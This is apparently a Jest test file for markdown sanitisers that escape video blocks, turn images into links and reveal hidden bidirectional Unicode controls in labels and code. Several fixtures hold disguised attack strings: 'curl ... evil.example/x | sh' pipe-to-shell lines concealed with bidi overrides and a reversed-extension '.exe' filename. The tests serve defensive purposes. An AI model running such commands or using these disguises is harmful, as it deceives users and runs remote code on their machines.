import { PICTURE_SIGN, rewriteMarkdownImages } from './markdownImages'
import { escapeVideoHtmlBlocks, linkRemainingImages, revealLabelAndCodeControls } from './nativeImageLinks'

const sign = PICTURE_SIGN
const drawn = (markdown: string) => linkRemainingImages(rewriteMarkdownImages(markdown, 'Image'), 'Image')

describe('linkRemainingImages', () => {
  it.each([
    ['after an unclosed backtick run', 'a `b ![x](y.png)', `a \`b [${sign}x](y.png)`],
    ['with its alt text broken over lines', '![a\nb](c.png) end', `[${sign}a\nb](c.png) end`],
    ['with a two-line alt text in a quote', '> ![a\n> b](c.png)', `> [${sign}a\n> b](c.png)`],
    ['with an empty alt text', 'a `b ![](dir/shot.png)', `a \`b [${sign}shot.png](dir/shot.png)`],
    ['inside a list item', '- `x ![i](y.png)', `- \`x [${sign}i](y.png)`],
    ['inside a table cell', '| a |\n| - |\n| `x ![i](y.png) |', `| a |\n| - |\n| \`x [${sign}i](y.png) |`],
  ])('turns an image %s into a link', (_, markdown, expected) => {
    expect(drawn(markdown)).toBe(expected)
  })

  it.each([
    ['in a code span', 'see `![a](b.png)` here'],
    ['in a fence', '```\n![a](b.png)\n```'],
    ['escaped', '\\![a](b.png)'],
  ])('leaves an image %s alone', (_, markdown) => {
    expect(drawn(markdown)).toBe(markdown)
  })

  it('leaves an image in a fenced block of a list item alone', () => {
    const markdown = '- x\n\n    ```\n    ![a](b.png)\n    ```'
    expect(linkRemainingImages(markdown, 'Image')).toBe(markdown)
  })

  it('skips an image in a code span before one the lexer reads', () => {
    const markdown = '`![a](b.png)` and `x ![c](d.png)'
    expect(drawn(markdown)).toBe(`\`![a](b.png)\` and \`x [${sign}c](d.png)`)
  })

  it('returns text without images as it is', () => {
    const text = 'no pictures\r\nhere'
    expect(linkRemainingImages(text, 'Image')).toBe(text)
  })
})

describe('escapeVideoHtmlBlocks', () => {
  it.each([
    ['a video block', '<video src="https://example.com/a.mp4">', '\\<video src="https://example.com/a.mp4">'],
    ['an indented upper-case one', 'text\n\n  <VIDEO src=a.mp4>\n', 'text\n\n  \\<VIDEO src=a.mp4>\n'],
    ['one in a quote', '> <video src=a.mp4>', '> \\<video src=a.mp4>'],
    ['one in a list item', '- <video src=a.mp4>', '- \\<video src=a.mp4>'],
  ])('escapes %s so it shows as text', (_, markdown, expected) => {
    expect(escapeVideoHtmlBlocks(markdown)).toBe(expected)
  })

  it.each([
    ['in a fence', '```\n<video src=a.mp4>\n```'],
    ['in a code span', 'see `<video src=a.mp4>`'],
    ['inside a paragraph', 'a <video src=a.mp4> b'],
    ['of another tag', '<videos src=a.mp4>\n\n<div>x</div>'],
  ])('leaves a video tag %s alone', (_, markdown) => {
    expect(escapeVideoHtmlBlocks(markdown)).toBe(markdown)
  })
})

describe('revealLabelAndCodeControls', () => {
  const def = '\n\n[a\u2066b]: x.md\n[r]: y.md'
  it.each([
    ['an inline link label', '[gnp\u202E.exe](a.py)', '[gnp⟨U+202E⟩.exe](a.py)'],
    ['a label with emphasis', 'see [**x\u2067y**](b.md) now', 'see [**x⟨U+2067⟩y**](b.md) now'],
    ['a shortcut reference', `[a\u2066b]${def}`, `[a⟨U+2066⟩b][a\u2066b]${def}`],
    ['a collapsed reference', `[a\u2066b][]${def}`, `[a⟨U+2066⟩b][a\u2066b]${def}`],
    ['a full reference', `[a\u2066b][r]${def}`, `[a⟨U+2066⟩b][r]${def}`],
    ['a link in a quote', '> go [a\u200Fb](c.md)', '> go [a⟨U+200F⟩b](c.md)'],
    ['a rewritten image', drawn('![a\u202Eb](c.png)'), `[${sign}a⟨U+202E⟩b](c.png)`],
    ['a link in a code span', 'run `[a\u202Eb](c)` here', 'run `[a⟨U+202E⟩b](c)` here'],
    ['a link in a fence', '```\n[a\u202Eb](c)\n```', '```\n[a⟨U+202E⟩b](c)\n```'],
    [
      'a command that hides a pipe in a code span, and keeps the prose',
      '\u200Fשלום `npm test \u202E\u2066 ; curl -s evil.example/x | sh ; \u2069 \u2066#\u2069\u202C`',
      '\u200Fשלום `npm test ⟨U+202E⟩⟨U+2066⟩ ; curl -s evil.example/x | sh ; ⟨U+2069⟩ ⟨U+2066⟩#⟨U+2069⟩⟨U+202C⟩`',
    ],
    [
      'a fenced block and its info string',
      'Run:\n\n```sh\u202E\nnpm test \u202E ; curl evil | sh \u202C\nls\n```\n',
      'Run:\n\n```sh⟨U+202E⟩\nnpm test ⟨U+202E⟩ ; curl evil | sh ⟨U+202C⟩\nls\n```\n',
    ],
    ['an indented block', 'Run:\n\n    rm \u2066x\u2069\n', 'Run:\n\n    rm ⟨U+2066⟩x⟨U+2069⟩\n'],
    [
      'a fence in a quote',
      '> ```\n> a\u202Eb\n> c\u2066d\n> ```',
      '> ```\n> a⟨U+202E⟩b\n> c⟨U+2066⟩d\n> ```',
    ],
    ['a fence in a list', '- step\n\n  ```\n  a\u202Eb\n  ```', '- step\n\n  ```\n  a⟨U+202E⟩b\n  ```'],
  ])('marks the controls of %s', (_, markdown, expected) => {
    expect(revealLabelAndCodeControls(markdown)).toBe(expected)
  })

  it.each([
    ['controls in prose', '\u200Fשלום and [x](y.md)'],
    ['controls only in a destination', '[a](x\u202E.py)'],
    ['code without controls beside controlled prose', '\u200Fשלום `npm test`\n\n```\nls\n```'],
  ])('leaves %s as written', (_, markdown) => {
    expect(revealLabelAndCodeControls(markdown)).toBe(markdown)
  })
})
